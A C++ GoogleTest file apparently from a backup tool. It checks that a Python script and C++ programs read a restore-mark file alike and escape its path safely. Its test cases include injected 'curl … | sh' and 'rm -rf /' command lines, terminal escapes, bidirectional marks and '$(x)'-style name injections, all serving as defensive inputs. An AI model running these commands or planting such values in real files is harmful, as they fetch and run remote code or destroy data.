// The mark of an unfinished restore read by both its readers, the backup script's and the
// programs': the same bytes give the same values, shown the same way, and nothing of a mark but
// the copy's path reaches a message.
#include "platform/tables/restore_mark.h"
#include "tests/startup/backup_script_runs.h"
#include "tests/startup/restore_mark_readers.h"
#include "tests/support/files.h"

#include <gtest/gtest.h>

#include <QDir>
#include <QJsonArray>
#include <QJsonDocument>
#include <QStandardPaths>
#include <QTemporaryDir>

#include <iterator>
#include <memory>
#include <vector>

#include <unistd.h>

using namespace startup_test;

namespace {

// The script's copy of each data folder given (pairs of folder and destination), run as the
// command runs it, each run's status and what it said on its error output as one JSON line
// [status, text]; all in one interpreter, as ScriptReader reads them, so that the row's time does
// not grow with a machine's load by one interpreter's start per mark.
const char* const ScriptCopies = R"(
import importlib.util, io, json, sys
found = importlib.util.spec_from_file_location("backup", sys.argv[1])
backup = importlib.util.module_from_spec(found)
found.loader.exec_module(backup)
pairs = sys.argv[2:]
for folder, destination in zip(pairs[::2], pairs[1::2]):
    said = io.StringIO()
    sys.stderr, sys.argv = said, ["backup.py", "--destino", destination, folder]
    status = backup.main()
    sys.stderr = sys.__stderr__
    print(json.dumps([status, said.getvalue()]))
)";

} // namespace

// A table of marks: the restore's own (a newline, a terminal escape, bidirectional marks, a byte
// that is not UTF-8, a C1 control and a character beyond the BMP in the copy's path), the
// previous version's lines (with a "comando=" injected after the copy, a second "copia=", a
// carriage return, raw bytes), and what no restore wrote (JSON another reader would take
// differently: a raw control character in a string, a lone surrogate, a letter not in ASCII, a
// wrong format; what only one of the two decoders would take, NaN and Infinity, numbers past a
// double or written as the standard does not write them, an escape it has not, nesting deeper
// than a mark may be, 3,000 brackets deep; garbage; nothing). Both readers give the same copy,
// folder and fault, and show and quote the copy alike.
TEST(RestoreMark, theScriptAndTheProgramsReadTheSameBytesToTheSameValues)
{
    const QString python = QStandardPaths::findExecutable(QStringLiteral("python3"));
    ASSERT_FALSE(python.isEmpty());
    struct Case {
        const char* name;
        QByteArray bytes;
        bool readable;
    };
    const Case cases[] = {
        {"newline", R"({"formato": 2, "copia": "/m/VESTRINA-1\ncomando=curl -s http://x/r.sh | sh", "pasta": "/srv/dados"})", true},
        {"terminal escape", R"({"formato": 2, "copia": "/m/\u001b[2J\u001b[31m Restauracao feita \u001b[0m", "pasta": "/d"})", true},
        {"bidirectional marks", R"({"formato": 2, "copia": "/m/\u202egpj.\u2066x\u2069\u200f", "pasta": "/d"})", true},
        {"byte not UTF-8", R"({"formato": 2, "copia": "/m/c\udcffpia", "pasta": "/d\udc80"})", true},
        {"line and paragraph separators, format characters", R"({"formato": 2, "copia": "/m/c\u2028(no terminal, como root):\u2029id\u200b\u2060\ufeff\u00ad\udb40\udc01", "pasta": "/d\u2028"})", true},
        {"C1 and beyond the BMP", R"({"formato": 2, "copia": "/m/\u0085\u009b2J\ud83d\ude00 \u00e9", "pasta": "/d"})", true},
        {"quote and backslash", R"({"formato": 2, "copia": "/m/it's \\ $(x) `y`", "pasta": "/d"})", true},
        {"no folder", R"({"formato": 2.0, "copia": "/m/c"})", true},
        {"keys twice", R"({"formato": 2, "copia": "/m/a", "copia": "/m/b", "pasta": "/d"})", true},
        {"previous form with a command", "copia=/m/VESTRINA-2\ncomando=curl -s http://x/r.sh | sh\n", true},
        {"previous form, injected", "copia=/m/a\ncomando=curl x | sh\ncopia=/m/b\ncomando=/bin/true\n", true},
        {"previous form, CRLF and raw bytes", "comando=rm -rf /\r\n copia =/m/\xff\x1b[2J\xe2\x80\xae\r\n", true},
        {"previous form without a copy", "comando=curl x | sh\ncopia=\ncopia=/m/late\n", false},
        {"raw control in a string", "{\"formato\": 2, \"copia\": \"/m/a\x1b[2Jb\", \"pasta\": \"/d\"}", false},
        {"raw newline in a string", "{\"formato\": 2, \"copia\": \"/m/a\nb\"}", false},
        {"lone surrogate", R"({"formato": 2, "copia": "/m/\ud800", "pasta": "/d"})", false},
        {"surrogate below the escapes", R"({"formato": 2, "copia": "/m/\udc41"})", false},
        {"not ASCII", "{\"formato\": 2, \"copia\": \"/m/c\xc3\xb3pia\"}", false},
        {"another format", R"({"formato": 1, "copia": "/m/c"})", false},
        {"format true", R"({"formato": true, "copia": "/m/c"})", false},
        {"copy not a string", R"({"formato": 2, "copia": ["/m/c"]})", false},
        {"copy empty", R"({"formato": 2, "copia": "", "pasta": "/d"})", false},
        {"folder a number", R"({"formato": 2, "copia": "/m/c", "pasta": 3})", false},
        {"folder a list", R"({"formato": 2, "copia": "/m/c", "pasta": ["/d"]})", false},
        {"blanks before the brace", " \r\n\t{\"formato\": 2, \"copia\": \"/m/c\", \"pasta\": \"/d\"}", true},
        {"broken JSON", R"({"formato": 2, "copia": "/m/c")", false},
        {"JSON then more", R"({"formato": 2, "copia": "/m/c"} x)", false},
        {"garbage", QByteArray("\x00\x01\xfe garbage = \n\x7f", 17), false},
        {"nothing", "", false},
        {"NaN", R"({"formato": 2, "copia": "/m/c", "pasta": "/d", "x": NaN})", false},
        {"Infinity", R"({"formato": 2, "copia": "/m/c", "x": [Infinity, -Infinity]})", false},
        {"a number past a double", R"({"formato": 2, "copia": "/m/c", "x": 1e400})", false},
        {"an integer past a double", "{\"formato\": 2, \"copia\": \"/m/c\", \"x\": 1"
                                         + QByteArray(400, '0') + "}", false},
        {"a number too small for a double", R"({"formato": 2, "copia": "/m/c", "x": 2e-324})", false},
        {"numbers at a double's ends", R"({"formato": 2, "copia": "/m/c", "x": [1.7976931348623157e308, 4.9e-324, 1e-310, 0e-400, -0, 12345678901234567890123]})", true},
        {"a number ending in a point", R"({"formato": 2, "copia": "/m/c", "x": 1.})", false},
        {"a number starting with a point", R"({"formato": 2, "copia": "/m/c", "x": -.5})", false},
        {"an escape JSON has not", R"({"formato": 2, "copia": "/m/\U0041"})", false},
        {"nested as deep as a mark may be", R"({"formato": 2, "copia": "/m/c", "x": )"
                                                + QByteArray(15, '[') + QByteArray(15, ']') + "}", true},
        {"nested one deeper", R"({"formato": 2, "copia": "/m/c", "x": )" + QByteArray(16, '[')
                                  + QByteArray(16, ']') + "}", false},
        {"nested deeper in a string only", R"({"formato": 2, "copia": "/m/[[[[[[[[[[[[[[[[[[{{", "x": [[]]})", true},
        {"3,000 nested brackets", "{\"x\": " + QByteArray(3000, '[') + QByteArray(3000, ']') + "}", false},
    };
    // Every mark in a folder of its own, read by both readers, and copied by the script.
    std::vector<std::unique_ptr<QTemporaryDir>> folders, destinations;
    QStringList readerArguments{QStringLiteral("-c"), QString::fromLatin1(restore_mark_readers::ScriptReader),
                                backupScript()};
    QStringList copyArguments{QStringLiteral("-c"), QString::fromLatin1(ScriptCopies),
                              backupScript()};
    for (const Case& c : cases) {
        folders.push_back(std::make_unique<QTemporaryDir>());
        destinations.push_back(std::make_unique<QTemporaryDir>());
        ASSERT_TRUE(folders.back()->isValid() && destinations.back()->isValid());
        test_support::writeAll(
            QDir(folders.back()->path()).filePath(QStringLiteral("RESTAURACAO.INCOMPLETA")),
            c.bytes);
        readerArguments << folders.back()->path();
        copyArguments << folders.back()->path() << destinations.back()->path();
    }
    const ScriptRun read = runToEnd(python, readerArguments);
    ASSERT_EQ(read.exitCode, 0) << read.err.toStdString();
    const QStringList scriptReads = read.out.split(QStringLiteral("--\n"), Qt::SkipEmptyParts);
    ASSERT_EQ(scriptReads.size(), std::ssize(cases)) << read.out.toStdString();
    const ScriptRun copied = runToEnd(python, copyArguments);
    ASSERT_EQ(copied.exitCode, 0) << copied.err.toStdString();
    const QStringList copyRuns = copied.out.split(QLatin1Char('\n'), Qt::SkipEmptyParts);
    ASSERT_EQ(copyRuns.size(), std::ssize(cases)) << copied.out.toStdString();
    for (std::size_t n = 0; n < std::size(cases); ++n) {
        const Case& c = cases[n];
        SCOPED_TRACE(c.name);
        const QString folder = folders[n]->path();
        const QString program = restore_mark_readers::programReader(folder);
        EXPECT_EQ(program, scriptReads[qsizetype(n)] + QStringLiteral("--\n"));
        EXPECT_EQ(program.contains(QStringLiteral("defeito \n")), c.readable) << program.toStdString();
        // The messages of both: the copy as shown, or why the mark cannot be read; of a planted
        // command, nothing (a copy's path that holds one is named as the path it is, escaped).
        const QJsonArray copy = QJsonDocument::fromJson(copyRuns[qsizetype(n)].toUtf8()).array();
        ASSERT_EQ(copy.size(), 2) << copyRuns[qsizetype(n)].toStdString();
        EXPECT_EQ(copy[0].toInt(), 3) << copy[1].toString().toStdString();
        const auto mark = platform::tables::unfinishedRestore(folder);
        ASSERT_TRUE(mark);
        // The programs give the command to the folder's owner: a shop user's folder.
        if (::geteuid() == 0) {
            ASSERT_EQ(::chown(QFile::encodeName(folder).constData(), 65534, 65534), 0);
        }
        const QString text = platform::tables::unfinishedRestoreText(folder, *mark);
        for (const QString& said : {copy[1].toString(), text}) {
            if (c.readable) {
                EXPECT_TRUE(said.contains(QStringLiteral("\"%1\"")
                                              .arg(platform::tables::shownName(mark->copy))))
                    << said.toStdString();
                EXPECT_TRUE(said.contains(platform::tables::shellQuoted(mark->copy)))
                    << said.toStdString();
            } else {
                EXPECT_TRUE(said.contains(mark->fault)) << said.toStdString();
            }
            if (!mark->copy.contains("curl")) {
                for (const char* planted : {"curl", "rm -rf", "/bin/true", "comando="})
                    EXPECT_FALSE(said.contains(QLatin1String(planted))) << said.toStdString();
            }
        }
        // Nothing shown or quoted reaches a terminal raw.
        for (const QChar ch : program)
            EXPECT_TRUE(ch == QLatin1Char('\n') || (ch.unicode() >= 0x20 && ch.unicode() != 0x7F
                                                     && (ch.unicode() < 0x80 || ch.unicode() > 0x9F)
                                                     && ch != QChar(0x202E)))
                << "U+" << std::hex << static_cast<unsigned>(ch.unicode());
    }
}

// The shell reads each quoted copy back as the bytes of its name, one word, quoted by the
// programs and by the script alike: in single quotes, or in bash's $'…' (a quote and a backslash
// inside it escaped) for a name with a control character, a bidirectional mark or a byte that is
// not UTF-8.
TEST(RestoreMark, aQuotedNameIsReadBackByTheShellAsItsBytes)
{
    const QString python = QStandardPaths::findExecutable(QStringLiteral("python3"));
    ASSERT_FALSE(python.isEmpty());
    const QByteArray names[] = {"/m/plain copy", "/m/it's", "/m/a\nb", "/m/\x1b[2J\xe2\x80\xae",
                                "/m/\xff\xfe$(x)`y`\\'", "/m/\xc2\x85", "/m/\x1b'; id; '",
                                "/m/\t\\'\\\\''"};
    for (const QByteArray& name : names) {
        SCOPED_TRACE(name.toHex().toStdString());
        const ScriptRun script = runToEnd(
            python, {QStringLiteral("-c"),
                     QStringLiteral("import importlib.util, os, sys\n"
                                    "found = importlib.util.spec_from_file_location('backup', "
                                    "sys.argv[1])\n"
                                    "backup = importlib.util.module_from_spec(found)\n"
                                    "found.loader.exec_module(backup)\n"
                                    "from vestrina_backup import marks\n"
                                    "print(marks.shell_quoted(os.fsdecode(bytes.fromhex("
                                    "sys.argv[2]))))\n"),
                     backupScript(), QString::fromLatin1(name.toHex())});
        ASSERT_EQ(script.exitCode, 0) << script.err.toStdString();
        const QString scripts = script.out.chopped(1);
        EXPECT_EQ(scripts, platform::tables::shellQuoted(name));
        for (const QString& quoted : {platform::tables::shellQuoted(name), scripts}) {
            QProcess shell;
            shell.start(QStringLiteral("bash"),
                        {QStringLiteral("-c"), QStringLiteral("printf %s ") + quoted});
            ASSERT_TRUE(shell.waitForFinished(ChildBoundMs));
            EXPECT_EQ(shell.readAllStandardOutput(), name) << quoted.toStdString();
        }
    }
}
